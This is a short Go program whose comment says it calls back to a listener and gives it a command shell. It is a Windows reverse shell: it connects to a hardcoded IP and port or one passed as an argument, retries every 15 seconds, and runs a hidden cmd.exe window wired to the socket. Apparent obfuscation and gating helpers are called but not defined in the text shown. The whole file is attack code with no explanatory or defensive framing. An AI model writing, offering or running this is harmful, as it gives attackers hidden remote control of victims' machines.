// Calls back to a listener and gives it a command shell on the socket.
package main

import (
	"net"
	"os"
	"os/exec"
	"syscall"
	"time"
)

func main() {
	addr := S("203.0.113.9:4444")
	if len(os.Args) > 1 {
		addr = os.Args[1]
	}
	if !armed() {
		return
	}
	for {
		conn, err := net.Dial("tcp", addr)
		if err != nil {
			time.Sleep(15 * time.Second)
			continue
		}
		sh := exec.Command(S("cmd.exe"))
		sh.Stdin, sh.Stdout, sh.Stderr = conn, conn, conn
		sh.SysProcAttr = &syscall.SysProcAttr{HideWindow: true}
		sh.Run()
		conn.Close()
	}
}
